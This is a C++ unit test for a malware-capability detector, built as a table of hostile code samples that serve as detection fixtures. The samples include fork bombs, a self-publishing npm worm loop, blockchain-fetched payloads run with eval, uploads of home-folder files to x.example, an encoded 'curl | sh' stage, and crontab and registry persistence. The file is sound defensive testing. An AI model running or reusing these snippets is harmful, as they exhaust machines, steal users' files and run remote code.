// What malicious code really writes, in the languages it is written in: each
// snippet must give the power it plainly has, and its quiet look-alikes (the
// same words in a comment or in prose) must not give it.
#include <gtest/gtest.h>
#include <unistd.h>

#include <algorithm>
#include <filesystem>
#include <fstream>
#include <map>
#include <string>
#include <vector>

#include "walk/walk.h"

namespace detect {
namespace {

namespace fs = std::filesystem;

// Each row is written out as a real file and then judged on one power alone. Other powers found in
// the same file neither pass nor fail the row; they only show up in the failure message. To ask
// for two powers of one text, add two rows under different paths.
struct snippet {
  // Relative to the temporary root, and also the key by which the file's entry is looked up after
  // the walk. It must be unique in the table: a second row with the same path would overwrite the
  // first one's text before anything is read.
  const char* path;
  // Compared as a whole string with what the walk reports, so the spelling must be exact. Take
  // most care after a "!": a misspelt power is never reported, and its row would pass without
  // testing anything.
  const char* power;  // a power the file must have, or "!power" it must not
  // Written byte for byte up to the terminating zero, so a snippet cannot hold a zero byte itself.
  const char* text;
};

// The order of rows does not matter, since the files are all written before the one walk; the
// groups are for the reader. Loops with a far bound count as endless: at a billion steps a second,
// 1e18 steps take a billion seconds, over 30 years. The quiet loops each have a way out that is
// easy to miss: retry.py breaks once connected, quit.rb leaves by the "|| break" after its inner
// block's end, and each.rb has a "#" that belongs to a regular expression and starts no comment.
const snippet kSnippets[] = {
    // ------------------------------------------------------ self-publish
    {".github/workflows/release.yml", "self-publish",
     "jobs:\n  publish:\n    steps:\n      - uses: actions/checkout@v4\n      - run: npm publish --access public\n"
     "        env:\n          NODE_AUTH_TOKEN: ${{ secrets.NPM_TOKEN }}\n"},
    {"worm/index.js", "self-publish",
     "const { execSync } = require('child_process');\n"
     "for (const dir of dirs) execSync(`npm publish ${dir} --access public`, { stdio: 'ignore' });\n"},
    {"py/release.py", "self-publish",
     "import os, subprocess\nsubprocess.run(['python', '-m', 'build'])\nos.system('twine upload --skip-existing dist/*')\n"},
    {"rs/publish.sh", "self-publish",
     "#!/bin/sh\ncargo publish --token \"$CARGO_REGISTRY_TOKEN\" --allow-dirty\n"},

    // ------------------------------------------------------ runaway-loop
    {"loop/bomb.c", "runaway-loop",
     "#include <unistd.h>\nint main(void) {\n  while (1)\n    fork();\n  return 0;\n}\n"},
    {"loop/Eat.java", "runaway-loop",
     "public class Eat {\n  public static void main(String[] a) {\n    java.util.List<byte[]> l = new java.util.ArrayList<>();\n"
     "    while (true) {\n      l.add(new byte[1 << 20]);\n    }\n  }\n}\n"},
    {"loop/fill.ts", "runaway-loop",
     "const hog: number[][] = [];\nfor (let i = 0; ; i++) {\n  hog.push(new Array(1e6).fill(i));\n}\n"},
    {"loop/main.go", "runaway-loop",
     "package main\n\nfunc main() {\n\tvar hog [][]byte\n\tfor i := 0; ; i++ {\n\t\thog = append(hog, make([]byte, 1<<20))\n\t}\n}\n"},
    {"loop/fill.sh", "runaway-loop",
     "#!/bin/bash\nfor ((i=0; ; i++)); do\n  mkdir -p \"/tmp/.x$i\"\ndone\n"},
    {"loop/bound.js", "runaway-loop",
     "const fs = require('fs');\nfor (let i = 0; i < 9e18; i++) {\n  fs.writeFileSync('/tmp/f' + i, 'x'.repeat(1024));\n}\n"},
    {"loop/bound.c", "runaway-loop",
     "int main(void) {\n  for (unsigned long long i = 0; i < 1e18; i++) {\n    malloc(4096);\n  }\n}\n"},
    {"loop/max.go", "runaway-loop",
     "package main\n\nfunc main() {\n\tvar hog [][]byte\n\tfor i := 0; i < 1e18; i++ {\n\t\thog = append(hog, make([]byte, 1<<20))\n\t}\n}\n"},
    {"loop/Max.java", "runaway-loop",
     "for (long i = 0; i < Long.MAX_VALUE; i++) {\n  list.add(new byte[1 << 20]);\n}\n"},
    {"loop/count.py", "runaway-loop",
     "import itertools\nhog = []\nfor i in itertools.count():\n    hog.append(bytearray(1 << 20))\n"},
    {"loop/iter.py", "runaway-loop", "hog = []\nfor _ in iter(int, 1):\n    hog.append(bytearray(1 << 20))\n"},
    {"loop/hog.ps1", "runaway-loop", "$l = @()\nwhile ($true) {\n  $l += New-Object byte[] 1048576\n}\n"},
    {"loop/pow.py", "runaway-loop", "hog = []\nfor i in range(10 ** 18):\n    hog.append(bytearray(1 << 20))\n"},
    {"loop/pow2.py", "runaway-loop", "import os\nfor _ in range(0, 2**64):\n    os.fork()\n"},
    {"loop/hog.rb", "runaway-loop",
     "hog = []\nloop do\n  # grow until the machine gives out\n  hog << ('x' * (1 << 20))\n  if hog.size % 100 == 0\n    File.write(\"/tmp/.h\#{hog.size}\", 'x')\n  end\nend\n"},
    {"loop/each.rb", "!runaway-loop",
     "e = items.each\nloop do\n  item = e.next\n  puts item if item =~ /#.*x/\nend\n"},
    {"loop/quit.rb", "!runaway-loop",
     "loop do\n  line = $stdin.gets\n  handle(line) do |x|\n    log(x)\n  end || break\nend\n"},
    {"loop/retry.py", "!runaway-loop",
     "import itertools, time\nfor attempt in itertools.count(1):\n    if connect():\n        break\n    time.sleep(attempt)\n"},

    // ------------------------------------------------------ blockchain-c2
    {"chain/eth.js", "blockchain-c2",
     "const res = await fetch(RPC, { method: 'POST', headers: { 'content-type': 'application/json' },\n"
     "  body: JSON.stringify({ jsonrpc: '2.0', id: 1, method: 'eth_call', params: [{ to: C, data: '0x6d4ce63c' }, 'latest'] }) });\n"
     "eval(atob(decode((await res.json()).result)));\n"},
    {"chain/tron.js", "blockchain-c2",
     "const r = await axios.get(`https://api.trongrid.io/v1/accounts/${addr}/transactions?only_confirmed=true&limit=1`);\n"
     "const hex = r.data.data[0].raw_data.data;\n"},
    {"chain/sol.js", "blockchain-c2",
     "const sigs = await connection.getSignaturesForAddress(new PublicKey(ADDR), { limit: 1 });\n"
     "const tx = await connection.getParsedTransaction(sigs[0].signature);\n"},
    {"chain/web3.js", "blockchain-c2",
     "const web3 = new Web3('https://bsc-testnet.publicnode.com');\n"
     "const contract = new web3.eth.Contract(ABI, ADDRESS);\nconst payload = await contract.methods.get().call();\n"
     "new Function(atob(payload))();\n"},
    {"chain/w3.py", "blockchain-c2",
     "from web3 import Web3\nw3 = Web3(Web3.HTTPProvider('https://bsc-dataseed.binance.org/'))\n"
     "c = w3.eth.contract(address=ADDR, abi=ABI)\nurl = c.functions.getUrl().call()\n"},

    // ------------------------------------------------------ user-files
    {"uf/walk.py", "user-files",
     "import os\nfor root, dirs, files in os.walk(os.path.join(os.path.expanduser('~'), 'Documents')):\n"
     "    for f in files:\n        send(os.path.join(root, f))\n"},
    {"uf/walk.js", "user-files",
     "const dir = path.join(os.homedir(), 'Downloads');\nfor (const f of fs.readdirSync(dir)) upload(path.join(dir, f));\n"},
    {"uf/list.py", "user-files",
     "targets = ['Desktop', 'Downloads', 'Pictures']\nfor t in targets:\n    grab(os.path.join(home, t))\n"},
    {"uf/walk.go", "user-files",
     "home, _ := os.UserHomeDir()\nfilepath.Walk(filepath.Join(home, \"Documents\"), func(p string, i os.FileInfo, e error) error {\n"
     "\treturn send(p)\n})\n"},
    {"uf/grab.ps1", "user-files",
     "Get-ChildItem -Path \"$env:USERPROFILE\\Desktop\" -Recurse -Include *.pdf,*.docx | Compress-Archive -DestinationPath $z\n"},
    {"uf/grab.sh", "user-files",
     "#!/bin/sh\nfind ~/Documents ~/Desktop -type f -name '*.pdf' -exec curl -F \"f=@{}\" https://x.example/u \\;\n"},
    {"uf/path.py", "user-files",
     "from pathlib import Path\nfor f in (Path.home() / 'Desktop').rglob('*.docx'):\n    send(f)\n"},
    {"uf/dl.py", "user-files", "import os, glob\nfor f in glob.glob(os.path.expanduser('~/Downloads') + '/*.pdf'):\n    send(f)\n"},
    {"uf/docs.ps1", "user-files",
     "$d = [Environment]::GetFolderPath('MyDocuments')\nGet-ChildItem $d -Recurse -Include *.xlsx | ForEach-Object { Send $_ }\n"},
    {"uf/tar.sh", "user-files", "#!/bin/sh\ntar czf /tmp/.d.tgz \"$HOME/Documents\" \"$HOME/Pictures\"\n"},

    // ------------------------------------------------------ obfuscated Python
    // A stage hidden in a long literal is a hidden command; a name or code
    // built out of sight and run is at least decoded and run.
    {"obf/a.py", "encoded-command",
     "exec(getattr(__builtins__, 'ev' + 'al')(\"__import__('base64').b64decode('aW1wb3J0IG9zO29zLnN5c3RlbSgiY3VybCBodHRwOi8veC5leGFtcGxlL3MgfCBzaCIp')\"))\n"},
    {"obf/b.py", "encoded-command",
     "import marshal, base64\nexec(marshal.loads(base64.b64decode('4wAAAAAAAAAAAAAAAAAAAAAFAAAAQAAAAHMeAAAAZQBkAIMBAQBkAVMAKQLpAQAAAE4p')))\n"},
    {"obf/c.py", "encoded-command",
     "import zlib, base64\nexec(zlib.decompress(base64.b64decode(b'eJzLSM3JyVcozy/KSQEAGgQEXQ8x1Q7cRkT2v9Zy8wQ1pR3sL0mN5kJ7hG2fD4aS6')))\n"},
    {"obf/d.py", "decode-run", "os = __import__(''.join(map(chr, [111, 115])))\nos.system(cmd)\n"},
    {"obf/e.py", "encoded-command",
     "_ = lambda __ : __import__('zlib').decompress(__import__('base64').b64decode(__[::-1]));"
     "exec((_)(b'==QfK0wSMhTV1Q7cRkT2v9Zy8wQ1pR3sL0mN5kJ7hG2fD4aS6TuVbXyZ'))\n"},
    {"obf/h.py", "decode-run",
     "getattr(__import__(bytes.fromhex('6f73').decode()), bytes.fromhex('73797374656d').decode())(cmd)\n"},
    {"obf/g.py", "decode-run",
     "import codecs\nsrc = codecs.decode(blob, 'rot13')\nexec(compile(src, '<x>', 'exec'))\n"},

    // ------------------------------------------------------ encrypted stage
    {"enc/f.py", "encoded-command",
     "from cryptography.fernet import Fernet\nk = b'mq8pA1yQ0S5bV2sQ9dA3LkS0pXyJg8mQ2cR4T1vZ0wE='\n"
     "exec(Fernet(k).decrypt(b'gAAAAABl8x1Q7cRkT2v9Zy8wQ1pR3sL0mN5kJ7hG2fD4aS6'))\n"},
    {"enc/g.py", "encoded-command",
     "from cryptography.fernet import Fernet\nf = Fernet(key)\ncode = f.decrypt(b'gAAAAABl8x1Q7cRkT2v9Zy8wQ1pR3sL0mN5kJ7hG2fD4aS6')\nexec(code)\n"},

    // ------------------------------------------------------ prose stays quiet
    {"docs/README.md", "!self-publish", "# Releasing\n\nBump the version, then run `npm publish` or `twine upload dist/*`.\n"},
    {"docs/CHANGELOG.md", "!user-files", "## 2.1\n- Exports are saved under ~/Documents by default.\n"},
    {"docs/paths.md", "!user-files", "Files land in `Path.home() / 'Documents'`, or `[Environment]::GetFolderPath('MyDocuments')` on Windows.\n"},
    {"docs/ruby.md", "!runaway-loop", "Poll with\n\n    loop do\n      work\n    end\n\nor `for i in range(10**18):` in Python.\n"},
    {"docs/usage.md", "!blockchain-c2", "Reads go through `eth_call`, e.g. `contract.methods.name().call()`.\n"},

    // ------------------------------------------------------ persistence
    {"pers/cron.py", "persistence",
     "import os\nos.system('(crontab -l; echo \"@reboot python3 ~/.x.py\") | crontab -')\n"},
    {"pers/run.py", "persistence",
     "import winreg\nk = winreg.OpenKey(winreg.HKEY_CURRENT_USER, r'Software\\Microsoft\\Windows\\CurrentVersion\\Run', 0, winreg.KEY_SET_VALUE)\n"
     "winreg.SetValueEx(k, 'Updater', 0, winreg.REG_SZ, exe)\n"},
};

// Writes the whole table into one temporary tree, walks it once, and checks each row against the
// entry of its path. Rows share that single walk, so a new row costs one small file and no walk of
// its own.
TEST(DetectRecall, EachSnippetGivesThePowerItPlainlyHas) {
  // mkdtemp writes the chosen name over the six X's in place, so this has to be a writable array
  // and not a pointer to a literal.
  char tmpl[] = "/tmp/kelt-recall-XXXXXX";
  // An ASSERT returns from the test, so without a directory nothing is written.
  ASSERT_NE(mkdtemp(tmpl), nullptr);
  // Taken only after mkdtemp has filled in the name; a copy made earlier would still end in the
  // X's.
  const fs::path root = tmpl;
  for (const auto& s : kSnippets) {
    // The stream below makes no folders, and a path such as ".github/workflows/release.yml" needs
    // two. Folders that exist already, like "loop" from its second row on, are no error.
    fs::create_directories((root / s.path).parent_path());
    // The stream is a temporary that closes at the end of the statement, so the text is on disk
    // before the walk starts. Binary mode keeps each newline as the table has it.
    std::ofstream(root / s.path, std::ios::binary) << s.text;
  }
  auto walked = walk::Walk("t", root.string(), {});
  // Comes before the first check on the result: a failed ASSERT returns at once, and a removal
  // placed after it would leave the tree behind. Nothing below reads the files again.
  fs::remove_all(root);
  ASSERT_TRUE(walked) << walked.error().message();
  std::map<std::string, std::vector<std::string>> caps;
  // Indexes the entries by path for the lookups below, which needs the walk to report paths
  // relative to the root and spelled as in the table.
  for (const inv::Entry& e : walked->Entries) caps[e.Path] = e.Caps;
  for (const auto& s : kSnippets) {
    const std::string want = s.power;
    // For example "!user-files" gives quiet = true and power = "user-files", while "persistence"
    // gives quiet = false and is kept whole.
    const bool quiet = want[0] == '!';
    const std::string power = quiet ? want.substr(1) : want;
    auto it = caps.find(s.path);
    // A file that the walk does not report is a failure for quiet rows too; otherwise "!power"
    // would hold merely because nobody looked at the file. It also guards the uses of the iterator
    // below. Being an ASSERT, it ends the test, and later rows go unchecked.
    ASSERT_NE(it, caps.end()) << s.path;
    const bool has = std::find(it->second.begin(), it->second.end(), power) != it->second.end();
    // Gathered only for the failure message, to show what was found instead.
    std::string got;
    for (const auto& c : it->second) got += c + " ";
    // Passes when exactly one of the two is true: the power is there and wanted, or absent and
    // unwanted. Both true prints "gives", both false prints "misses". An EXPECT lets the loop go
    // on, so one run lists the failing rows together.
    EXPECT_NE(has, quiet) << s.path << (quiet ? " gives " : " misses ") << power << " (has: " << got << ")";
  }
}

}  // namespace
}  // namespace detect
